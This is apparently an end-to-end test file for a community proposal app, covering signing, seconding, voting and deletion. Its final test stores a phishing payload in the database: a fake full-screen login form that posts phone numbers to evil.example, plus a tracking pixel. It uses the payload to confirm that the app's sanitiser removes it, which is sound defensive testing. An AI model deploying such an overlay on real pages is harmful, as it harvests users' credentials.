import { beforeAll, describe, expect, it } from 'vitest'
import { runOperator } from '../../server/src/operator/cli'
import '../../server/src/db/community-tables'
import '../../server/src/db/proposal-tables'
import { drawSignature, makeOwner, newPhone, waitForPage, useSystem } from '../harness'

type Owner = Awaited<ReturnType<typeof makeOwner>>

describe('proposals from publishing to seconding', () => {
  const sys = useSystem()
  let home: { id: number; name: string }
  let author: Owner
  let neighbour: Owner
  let outsider: Owner
  // Set at the end of the first test; the next three tests work on this proposal.
  let proposalId: number

  // The community is passed apart from the owner, so a phone can claim a place that does not match
  // the owner's record.
  const phoneOf = (o: Owner, community: { id: number; name: string }) =>
    newPhone(sys(), {
      storage: {
        ...o.storage,
        regionName: '合肥市',
        xiaoqu: community.name,
        xiaoquID: community.id,
      },
    })

  beforeAll(async () => {
    const db = sys().app.deps.db
    const community = async (name: string) =>
      db
        .insertInto('communities')
        .values({
          name,
          city: '合肥市',
          lat: 31.8,
          lng: 117.2,
          created_by: null,
          created_at: Date.now(),
        })
        .returning(['id', 'name'])
        .executeTakeFirstOrThrow()
    home = await community('澜禾翡翠湾')
    const other = await community('澜禾云栖里')
    // The seconding check looks for the photos themselves.
    const { Readable } = await import('node:stream')
    // Stored before any claim refers to it. All three photo columns below point to this one file.
    await sys().app.deps.services.storage!.put(
      'e2e-id-photo.png',
      Readable.from([Buffer.from('89504e470d0a1a0a', 'hex')]),
      'image/png',
    )
    const photo = '/uploads/e2e-id-photo.png'
    const claim = (userId: number, communityId: number) =>
      db
        .insertInto('claims')
        .values({
          user_id: userId,
          community_id: communityId,
          building: '3',
          number: '1201',
          name: '业主',
          id_card_photo_portrait: photo,
          national_emblem_face: photo,
          property_certificate_image: photo,
          reviews_status: 1,
          claim_time: Date.now(),
          updated_at: Date.now(),
        })
        .execute()
    author = await makeOwner(sys(), '13811110001')
    neighbour = await makeOwner(sys(), '13811110002')
    outsider = await makeOwner(sys(), '13811110003')
    await claim(author.id, home.id)
    await claim(neighbour.id, home.id)
    // The outsider's claim is on the second community, which is what the refusal test relies on.
    await claim(outsider.id, other.id)
  })

  it('an owner publishes a proposal with a drawn signature; the service gets the picture', async () => {
    const { page } = await phoneOf(author, home)
    await page.goto('/pages/zhaotian/zhaotian')
    await page.getByRole('button', { name: '发布提案' }).tap()
    await waitForPage(page, '/pages/zhaotian/fabutian')

    await page.locator('[data-field="title"]').fill('XX地面停车位改造')
    // The counter follows the input: the title has nine characters, the two X included.
    await expect.poll(() => page.getByText('9/25').count()).toBe(1)
    await page
      .locator('[data-field="content"]')
      .fill('XX地面停车位划线不清。\n建议重新划线并增设<<禁停>>标识。')
    await page.getByRole('button', { name: '停车管理' }).tap()

    // Role names match by substring unless exact is set, and "发布" is also the start of "发布提案".
    // Without a signature this first try must be refused.
    await page.getByRole('button', { name: '发布', exact: true }).tap()
    await page.getByText('请点击签名进行签字哦').waitFor()

    await page.getByRole('button', { name: '签名' }).tap()
    await waitForPage(page, '/pages/Signature/Signature')
    // An empty surface is no signature: it is not exported nor handed back.
    await page.getByRole('button', { name: '确认' }).tap()
    await page.getByText('请先签名').waitFor()
    await waitForPage(page, '/pages/Signature/Signature')
    const box = await drawSignature(page)
    await page.getByRole('button', { name: '确认' }).tap()
    await waitForPage(page, '/pages/zhaotian/fabutian')

    // The upright picture: 300 wide, the drawing's proportions turned a quarter.
    const sig = page.getByRole('img', { name: '签名' })
    await sig.waitFor()
    // The natural size is that of the exported file; the displayed size would depend on the page's
    // styles.
    const size = await sig.evaluate((img: HTMLImageElement) => [
      img.naturalWidth,
      img.naturalHeight,
    ])
    expect(size[0]).toBe(300)
    // A canvas 300 wide and 600 high should give a picture 300 × 300 / 600 = 150 high. Rounding to
    // whole pixels may shift it a little, hence the tolerance.
    expect(Math.abs(size[1] - (300 * box.width) / box.height)).toBeLessThan(2)

    await page.getByRole('button', { name: '发布', exact: true }).tap()
    await page.getByText('发布提案成功').waitFor()
    await waitForPage(page, '/pages/zhaotian/zhaotian')

    const row = await sys()
      .app.deps.db.selectFrom('proposals')
      .select(['id', 'status', 'community_id', 'autograph'])
      .where('title', '=', 'XX地面停车位改造')
      .executeTakeFirstOrThrow()
    expect(row).toMatchObject({ status: 1, community_id: home.id })
    // A blob or file address would work on the author's phone alone; the stored one must be
    // fetchable, which the request below confirms.
    expect(row.autograph).not.toMatch(/^blob:|^file:/)
    const picture = await page.request.get(row.autograph)
    expect(picture.status()).toBe(200)
    expect(picture.headers()['content-type']).toContain('image/png')
    // Assigned after the assertions, so if one of them fails the following tests have no id to
    // work with.
    proposalId = row.id
  })

  it('after the operator approves it, a neighbour seconds it with a signature and votes', async () => {
    // The operator sees the title as typed, with its "XX"; the neighbour's list below shows the
    // community's name in that place.
    expect(await runOperator(sys().app.deps, ['proposals-review'])).toContain('XX地面停车位改造')
    await runOperator(sys().app.deps, ['proposal-approve', String(proposalId)])

    const { page } = await phoneOf(neighbour, home)
    await page.goto('/pages/zhaotian/zhaotian')
    await page.getByText('澜禾翡翠湾地面停车位改造').tap()
    await waitForPage(page, '/pages/zhaotian/tianxq')
    await page.getByText('小区名称：澜禾翡翠湾').waitFor()
    // Every XX of the content, its line break, and the first << >> pair gone.
    await page.getByText('建议重新划线并增设禁停标识。').waitFor()
    await expect.poll(() => page.locator('[data-count="agree"]').textContent()).toBe('0人')

    await page.getByRole('button', { name: '我要投票' }).tap()
    await page.getByText('请谨慎参与提案附议确保个人意愿的真实表达').waitFor()
    await page.getByText('提案附议须知').waitFor()
    // Resolved at each use against the popup visible then. The first tap is refused because the
    // statement is not ticked, the second goes through.
    const dialogOk = page.locator('.van-popup:visible').getByRole('button', { name: '同意' })
    await dialogOk.tap()
    await page.getByText('请先阅读并同意提案的全部内容！').waitFor()
    await page.getByText('我已阅读，同时授权平台进行对应提案内容的全部权益推进').tap()
    await dialogOk.tap()
    await page.getByText('本人承诺签名内容真实').waitFor()
    // "同意" with the signature box still empty records nothing.
    const signing = page.locator('.van-popup:visible', { hasText: '本人承诺签名内容真实' })
    await signing.getByRole('button', { name: '同意' }).tap()
    await page.getByText('请先签名').waitFor()

    await page.locator('.van-popup:visible').getByRole('button', { name: '签名' }).tap()
    await waitForPage(page, '/pages/Signature/Signature')
    await drawSignature(page)
    await page.getByRole('button', { name: '确认' }).tap()
    await waitForPage(page, '/pages/zhaotian/tianxq')
    await page.getByText('签名成功').waitFor()
    // Coming back from the signature page must find the signing popup still open, now with the
    // picture in it.
    await page.locator('.van-popup:visible').getByRole('img', { name: '签名' }).waitFor()

    // "签名" stored the seconding pending; "同意" makes it count, with its signature on file.
    await page.locator('.van-popup:visible').getByRole('button', { name: '同意' }).tap()
    // The seconder is shown by masked number: the first three and last four digits of the
    // neighbour's mobile.
    await page.locator('.xq__seconder-name', { hasText: '138****0002' }).waitFor()
    // Storing the seconding and then confirming it are two steps of one act; the second must not
    // be taken for a repeat.
    expect(await page.getByText('您已附议过，再次附议无效哦').count()).toBe(0)

    await page.locator('[data-vote="agree"]').tap()
    await expect.poll(() => page.locator('[data-count="agree"]').textContent()).toBe('1人')
    await page.getByText('投票人数：1').waitFor()

    const signatures = await sys()
      .app.deps.db.selectFrom('proposal_autographs')
      .select(['images'])
      .where('proposal_id', '=', proposalId)
      .where('user_id', '=', neighbour.id)
      .execute()
    // Signing and confirming together leave a single signature row, and its picture can be
    // fetched.
    expect(signatures).toHaveLength(1)
    expect((await page.request.get(signatures[0].images)).status()).toBe(200)
  })

  it('an owner of another community may not second it', async () => {
    // The phone holds 0 as community id, so the refusal is checked without a usable id in storage.
    const { page } = await phoneOf(outsider, { id: 0, name: '澜禾云栖里' })
    await page.goto(`/pages/zhaotian/tianxq?id=${proposalId}&userId=${author.id}`)
    await page.getByRole('button', { name: '我要投票' }).tap()
    await page.getByText('这份提案不是您小区发布的，您不能参与提案投票').waitFor()
    // The refusal comes instead of the notice, not after it.
    expect(await page.getByText('请谨慎参与提案附议确保个人意愿的真实表达').isVisible()).toBe(false)
  })

  it('its author deletes it with one tap: gone for everyone, every owner’s record kept', async () => {
    const { page, context } = await phoneOf(author, home)
    await page.goto('/pages/zhaotian/mytian')
    const mine = page.getByText('地面停车位改造')
    await mine.waitFor()
    await page.getByRole('button', { name: '删除' }).first().tap()
    // One tap must be enough: no confirmation is answered here, and the row still has to go.
    await expect.poll(() => mine.count()).toBe(0)
    await context.close()

    const db = sys().app.deps.db
    const kept = async (table: 'proposal_votes' | 'proposal_attaches' | 'proposal_autographs') =>
      (await db.selectFrom(table).select('id').where('proposal_id', '=', proposalId).execute())
        .length
    // One vote, one seconding and one signature, all left by the neighbour in the second test,
    // outlive the deletion.
    expect([
      await kept('proposal_votes'),
      await kept('proposal_attaches'),
      await kept('proposal_autographs'),
    ]).toEqual([1, 1, 1])
    expect(await runOperator(sys().app.deps, ['proposals-review'])).not.toContain('停车位改造')
    const neighbourPhone = await phoneOf(neighbour, home)
    await neighbourPhone.page.goto('/pages/zhaotian/zhaotian')
    // The list must have finished loading before its absence is checked; an empty page would pass
    // too early.
    await neighbourPhone.page.waitForLoadState('networkidle')
    expect(await neighbourPhone.page.getByText('地面停车位改造').count()).toBe(0)
    await neighbourPhone.context.close()
  })

  it('shows a proposal carrying a phishing layer as plain paragraphs, with no outside request', async () => {
    // Written straight into the database, as an older server would have kept it: the app's own
    // sanitising must hold on its own.
    const now = Date.now()
    const row = await sys()
      .app.deps.db.insertInto('proposals')
      .values({
        user_id: author.id,
        community_id: home.id,
        city: '合肥市',
        title: '停车位调整通知',
        content:
          '<p>小区停车位调整通知</p>' +
          '<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="van-overlay">' +
          '<form action="http://evil.example/steal" method="post"><h3>登录已过期</h3>' +
          '<input name="mobile" placeholder="手机号"><button>重新登录</button></form></div>' +
          '<img src="http://evil.example/pixel.gif"><p>详见物业公告</p>',
        status: 2,
        created_at: now,
        updated_at: now,
      })
      .returning('id')
      .executeTakeFirstOrThrow()
    const { page, context } = await phoneOf(neighbour, home)
    // Both listeners are attached before the page opens, so its very first requests and console
    // messages are caught as well.
    const requested: string[] = []
    page.on('request', (r) => requested.push(r.url()))
    // The app's own start script and styles must pass its Content-Security-Policy.
    const refused: string[] = []
    page.on('console', (m) => {
      // Chromium reports each blocked script or style on the console with these words.
      if (/Content Security Policy/i.test(m.text())) refused.push(m.text())
    })
    await page.goto(`/pages/zhaotian/tianxq?id=${row.id}&userId=${author.id}`)
    await page.getByText('详见物业公告').waitFor()
    const rich = page.locator('.xq__rich').first()
    expect(await rich.locator('form, input, button, div, img').count()).toBe(0)
    expect(await rich.locator('p').allTextContents()).toEqual(
      expect.arrayContaining(['小区停车位调整通知', '详见物业公告']),
    )
    // Looks at computed styles, so a fixed position is found whether it comes from an attribute or
    // from a class.
    const fixed = await page.evaluate(
      () =>
        [...document.querySelectorAll('.xq__rich *')].filter(
          (el) => getComputedStyle(el).position === 'fixed',
        ).length,
    )
    expect(fixed).toBe(0)
    await expect.poll(() => page.getByPlaceholder('手机号').count()).toBe(0)
    const origin = new URL(sys().url).origin
    // Data addresses carry their content in themselves and cause no network request, so they are
    // let through.
    expect(requested.filter((u) => !u.startsWith(origin) && !u.startsWith('data:'))).toEqual([])
    expect(refused).toEqual([])
    await context.close()
  })
})
